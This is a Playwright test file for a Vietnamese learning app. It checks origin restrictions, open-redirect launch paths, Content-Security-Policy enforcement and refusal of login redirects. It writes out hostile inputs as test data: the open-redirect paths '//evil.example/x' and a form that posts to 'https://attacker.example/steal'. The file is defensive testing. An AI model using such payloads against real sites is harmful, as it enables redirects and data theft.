import type { Page } from '@playwright/test';
import { openLogin, signIn, student, usernameField } from './support/app_actions.ts';
import { expect, test } from './support/fixtures.ts';

/** Serves the worker's demo site under another origin, as a copy of the build hosted elsewhere would be. */
async function serveSiteAt(page: Page, origin: string, siteUrl: string): Promise<void> {
  // Path and query are kept and the origin is swapped, so `/a?b=1` on the foreign origin is
  // fetched as `/a?b=1` from the demo site. The browser still takes the page to come from
  // `origin`.
  await page.route(`${origin}/**`, async (route) => {
    const url = new URL(route.request().url());
    const answer = await route.fetch({ url: new URL(`${url.pathname}${url.search}`, siteUrl).href });
    await route.fulfill({ response: answer });
  });
}

test.describe('the page itself', () => {
  test('a build served from a plain-http address that is not loopback says why it cannot start', async ({
    page,
    site,
  }) => {
    await serveSiteAt(page, 'http://hoc.example.vn', site.url);
    await page.goto('http://hoc.example.vn/');
    await expect(page.getByRole('heading', { name: 'Không mở được ứng dụng' })).toBeVisible();
    await expect(page.getByText(/không được chấp nhận/)).toBeVisible();
    await expect(page.getByText(/http:\/\/hoc\.example\.vn/)).toBeVisible();
    // The refusal comes before the app has called the site at all.
    expect(await site.calls()).toEqual([]);
  });
});

test.describe('launch paths', () => {
  for (const path of ['//evil.example/x', '/\\evil.example/x']) {
    test(`${JSON.stringify(path)} stays a location of this app through sign-in`, async ({ page, site }) => {
      await page.goto(new URL(site.url).origin + path);
      await signIn(page, student.username, student.password);
      await expect(page.getByText(/Không tìm thấy màn hình: \/evil\.example/)).toBeVisible();
      expect(new URL(page.url()).origin).toBe(new URL(site.url).origin);
      // And not a dead end.
      await page.getByRole('button', { name: 'Về danh sách khóa học' }).click();
      await expect(page).toHaveURL(/\/my-courses$/);
    });
  }
});

test.describe('Content-Security-Policy', () => {
  test('the page and its answer carry the policy; injected script, handlers, eval, styles and forms are refused', async ({
    page,
    consoleGuard,
  }) => {
    consoleGuard.allow(/Content Security Policy/);
    const answer = await page.goto('/');
    expect(answer?.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
    const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
    await expect(meta).toHaveAttribute('content', /script-src 'self';/);

    const outcome = await page.evaluate(async () => {
      const flags = window as unknown as Record<string, unknown>;
      const seen: string[] = [];
      flags.seenViolations = seen;
      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
      const script = document.createElement('script');
      script.textContent = 'window.injectedScriptRan = true;';
      document.body.append(script);
      const image = document.createElement('img');
      image.setAttribute('onerror', 'window.inlineHandlerRan = true;');
      // Listeners run in the order they were added: the handler attribute's would have run before this.
      const imageFailed = new Promise((resolve) => image.addEventListener('error', resolve, { once: true }));
      image.src = 'data:,not-an-image';
      document.body.append(image);
      // A timer given text is eval; the page's own code runs it, not the test's evaluation.
      (setTimeout as (code: string, ms: number) => number)('window.evalRan = true;', 0);
      const style = document.createElement('style');
      style.textContent = 'body { outline: 9px solid rgb(255, 0, 0); }';
      document.head.append(style);
      const styled = document.createElement('p');
      styled.setAttribute('style', 'position: fixed');
      document.body.append(styled);
      const form = document.createElement('form');
      form.action = 'https://attacker.example/steal';
      form.method = 'post';
      document.body.append(form);
      form.submit();
      await imageFailed;
      // Timers of one delay run in the order they were set: the text one has had its turn.
      await new Promise((resolve) => setTimeout(resolve, 0));
      return {
        script: flags.injectedScriptRan === true,
        handler: flags.inlineHandlerRan === true,
        eval: flags.evalRan === true,
        styleElement: getComputedStyle(document.body).outlineColor === 'rgb(255, 0, 0)',
        styleAttribute: getComputedStyle(styled).position === 'fixed',
      };
    });
    expect(outcome).toEqual({
      script: false,
      handler: false,
      eval: false,
      styleElement: false,
      styleAttribute: false,
    });
    // Each refusal is reported, each in its own time.
    await expect
      .poll(() =>
        page.evaluate(() =>
          [...new Set((window as unknown as { seenViolations: string[] }).seenViolations)].sort(),
        ),
      )
      .toEqual(
        [
          'form-action',
          'script-src-attr',
          'script-src-elem',
          'script-src',
          'style-src-attr',
          'style-src-elem',
        ].sort(),
      );
    expect(new URL(page.url()).hostname).not.toBe('attacker.example');
  });
});

test.describe('redirects', () => {
  test('a login answered with a redirect elsewhere is refused, and nothing is sent there', async ({
    page,
  }) => {
    const elsewhere: string[] = [];
    await page.route('http://127.0.0.2:9/**', async (route) => {
      elsewhere.push(route.request().url());
      await route.fulfill({
        status: 200,
        contentType: 'application/json',
        body: '{"token":"from-elsewhere"}',
      });
    });
    // A 307 asks for the same method and body to be repeated at the new address, so a client that
    // followed it would pass the credentials on.
    await page.route('**/login/token.php', (route) =>
      route.fulfill({ status: 307, headers: { Location: 'http://127.0.0.2:9/login/token.php' } }),
    );
    await openLogin(page);
    await signIn(page, student.username, student.password);
    await expect(page.getByRole('alert')).toHaveText('Máy chủ chuyển hướng yêu cầu tới địa chỉ khác.');
    await expect(usernameField(page)).toBeVisible();
    expect(elsewhere).toEqual([]);
  });
});
